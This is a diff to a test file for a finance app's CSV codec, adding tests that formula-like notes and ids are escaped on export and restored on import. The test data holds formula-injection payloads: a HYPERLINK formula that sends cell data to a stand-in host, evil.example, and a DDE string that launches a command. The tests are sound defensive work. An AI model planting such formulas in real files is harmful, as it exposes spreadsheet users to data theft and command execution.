@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { csvLedger, csvMapping } from '../../../../test/fixtures/csv/csv-ledger';
+import { account, csvLedger, csvMapping } from '../../../../test/fixtures/csv/csv-ledger';
 import { FixedAppClock } from '../../../core/clock';
 import { Instant } from '../../../core/instant';
 import type { TransactionKind } from '../../../domain/enums';
@@ -87,6 +87,20 @@ describe('encode', () => {
     ['a leading space', ' lead', '" lead"'],
     ['a trailing space', 'trail ', '"trail "'],
     ['nothing', '', ''],
+    ['a leading =', '=1+1', `"'=1+1"`],
+    ['a leading +', '+86 138', `"'+86 138"`],
+    ['a leading -', '-2+3', `"'-2+3"`],
+    ['a leading @', '@SUM(A1)', `"'@SUM(A1)"`],
+    ['a leading tab', '\t=1', `"'\t=1"`],
+    ['a leading carriage return', '\r=1', `"'\r=1"`],
+    ['a leading apostrophe', "'already text", `"''already text"`],
+    [
+      'a formula with quotes and commas',
+      '=HYPERLINK("http://evil.example/?x="&A1,"点我")',
+      `"'=HYPERLINK(""http://evil.example/?x=""&A1,""点我"")"`,
+    ],
+    ['an = inside', 'a=b', 'a=b'],
+    ['a lone apostrophe', "'", `"''"`],
   ])('writes a note of %s as %j', (_name, note, field) => {
     const text = transactionCsvCodec.encode([transaction({ kind: 'expense', amountCents: 1, note })]);
     expect(text.slice(text.indexOf('\r\n') + 2)).toBe(
@@ -150,6 +164,65 @@ describe('export read back through the mapped preview', () => {
     expect(result.newCategories).toEqual([]);
     expect(result.transactions.map(fields)).toEqual(original.map(fields));
     expect(result.transactions.every((item) => item.source === 'csv')).toBe(true);
+  });
+
+  it('gives back notes a spreadsheet would run as formulas, and negative amounts as numbers', () => {
+    const notes = [
+      '=HYPERLINK("http://evil.example/?x="&A1,"点我")',
+      '+86 138 0000 0000',
+      "-2+3+cmd|' /C calc'!A0",
+      '@SUM(A1:A9)',
+      "'=already marked",
+      "''two marks",
+      "'",
+      '=',
+    ];
+    const original = [
+      ...notes.map((note) => transaction({ kind: 'expense', amountCents: 100, note })),
+      transaction({ kind: 'adjustment', amountCents: -250, note: '-250' }),
+      transaction({ kind: 'adjustment', amountCents: -9_000_000_000_000_000, note: '=-1' }),
+    ];
+    const text = transactionCsvCodec.encode(original);
+    expect(text).toContain(',adjustment,-250,');
+    expect(text).toContain(',adjustment,-9000000000000000,');
+    const result = reimport(original);
+    expect(result.errors).toEqual([]);
+    expect(result.transactions.map(fields)).toEqual(original.map(fields));
+  });
+
+  it('gives back ids that begin like a formula', () => {
+    const minusAccount = account('-acc_minus', '减号账户');
+    const lookup = CsvReferenceLookup.fromLedger([...csvLedger.accounts, minusAccount], csvLedger.categories);
+    const original = [
+      transaction({
+        kind: 'transfer',
+        amountCents: 500,
+        accountId: '-acc_minus',
+        transferAccountId: 'acc_bank',
+      }),
+      transaction({
+        kind: 'transfer',
+        amountCents: 700,
+        accountId: 'acc_bank',
+        transferAccountId: '-acc_minus',
+      }),
+    ];
+    const text = transactionCsvCodec.encode(original);
+    expect(text).toContain(`"'-acc_minus"`);
+    const result = transactionCsvCodec.previewMapped(text, exportMapping, lookup, false, sources);
+    expect(result.errors).toEqual([]);
+    expect(result.transactions.map(fields)).toEqual(original.map(fields));
+  });
+
+  it('leaves the apostrophes of other files as they are', () => {
+    // The same columns under other names: not the app's own export, so nothing was added to take off.
+    const text = [
+      'time,kind,amount,account,transfer,category,note',
+      "2024-03-01T02:30:00Z,expense,100,acc_bank,,,'=1+1",
+      "2024-03-01T02:30:00Z,expense,100,acc_bank,,,''x",
+    ].join('\r\n');
+    const result = transactionCsvCodec.previewMapped(text, exportMapping, references, false, sources);
+    expect(result.transactions.map((item) => item.note)).toEqual(["'=1+1", "''x"]);
   });
 
   it('trims a note with spaces at its ends, as every imported note is', () => {
